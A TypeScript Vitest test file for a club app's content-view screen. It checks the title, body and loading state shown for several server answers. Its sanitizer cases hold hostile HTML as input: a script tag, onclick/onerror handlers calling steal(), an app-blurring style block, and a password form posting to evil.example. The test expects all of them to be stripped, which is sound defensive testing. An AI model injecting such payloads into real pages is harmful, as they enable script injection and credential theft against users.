/*
 * Runs the content-page screen against a fake server and checks the title and body it ends up
 * showing for each kind of answer. `page` holds the request, enters the screen, samples the
 * loading flag while the answer is still out, then releases it and hands back the view. The table
 * covers a good page, markup that must be stripped, answers without a usable title, and a call
 * that fails.
 */
import { afterEach, beforeEach, expect, it, vi } from 'vitest';
import { ContentViewCtrl } from './ContentViewCtrl';
import { menuSwipe } from './frame';
import { createScreen } from './screen';
import { drop, fakeServer, type FakeServer } from '@/test/fakeServer';
import { fakeDialogs, type FakeDialogs } from '@/test/fakeDialogs';

let server: FakeServer;
let dialogs: FakeDialogs;
beforeEach(() => {
  server = fakeServer();
  dialogs = fakeDialogs();
  vi.spyOn(menuSwipe, 'disable').mockImplementation(() => undefined);
});
afterEach(() => {
  server.restore();
  dialogs.restore();
});

/**
 * The request is held so that the loading state can be seen, and `release` is called without an
 * answer, so the reply is the one registered with `server.on`.
 */
async function page(answer: unknown) {
  const held = server.hold('GET', '/commons/getContent');
  server.on('GET', '/commons/getContent', answer);
  const screen = createScreen('app.contentView', { codeName: 'om-klubben' });
  const vm = ContentViewCtrl(screen);
  const entered = screen.enter();
  // One microtask turn lets the enter handler reach its request before the flag is read.
  await Promise.resolve();
  const whileLoading = vm.loading;
  await held.release();
  await entered;
  return { vm, whileLoading };
}

// An answer without a titled page gives '...' in both fields, even when it carries a body, as with
// the empty title. A failed call gives empty strings instead.
it.each<[string, unknown, { title: string; body: string }]>([
  ['a page', { error: false, content: { title: 'Om klubben', content: '<h2>Klubben</h2><p>Stiftet 1962</p>' } }, { title: 'Om klubben', body: '<h2>Klubben</h2><p>Stiftet 1962</p>' }],
  ['a page with a script', { content: { title: 'T', content: '<p>Tekst</p><script>alert(1)</script>' } }, { title: 'T', body: '<p>Tekst</p>' }],
  ['a page with a handler', { content: { title: 'T', content: '<p onclick="steal()">Tekst <img src="x" onerror="steal()"></p>' } }, { title: 'T', body: '<p>Tekst <img src="x" alt=""></p>' }],
  // A page's style would restyle (or blur) the whole app; a form would post a password elsewhere.
  ['a page with a style', { content: { title: 'T', content: '<style>ion-app{filter:blur(8px)}</style><p>Tekst</p>' } }, { title: 'T', body: '<p>Tekst</p>' }],
  [
    'a page with a password form posting elsewhere',
    { content: { title: 'T', content: '<p>Logg inn</p><form action="https://evil.example/steal" method="post"><input type="password" name="p"></form>' } },
    { title: 'T', body: '<p>Logg inn</p>' },
  ],
  ['an unknown code name (no title)', { error: false, content: {} }, { title: '...', body: '...' }],
  ['an empty title', { content: { title: '', content: '<p>x</p>' } }, { title: '...', body: '...' }],
  ['a refused answer', { error: true, code: 904, content: { title: 'T', content: 'x' } }, { title: '...', body: '...' }],
  ['an answer that is not a page', null, { title: '...', body: '...' }],
  ['a failed call', drop, { title: '', body: '' }],
])('%s', async (_case, answer, shown) => {
  vi.spyOn(console, 'warn').mockImplementation(() => undefined);
  const { vm, whileLoading } = await page(answer);
  expect(whileLoading).toBe(true);
  expect({ title: vm.title, body: vm.body }).toEqual(shown);
  expect(vm.loading).toBe(false);
  expect(server.last('/commons/getContent')!.query).toEqual({ codeName: 'om-klubben' });
  expect(menuSwipe.disable).toHaveBeenCalled();
});
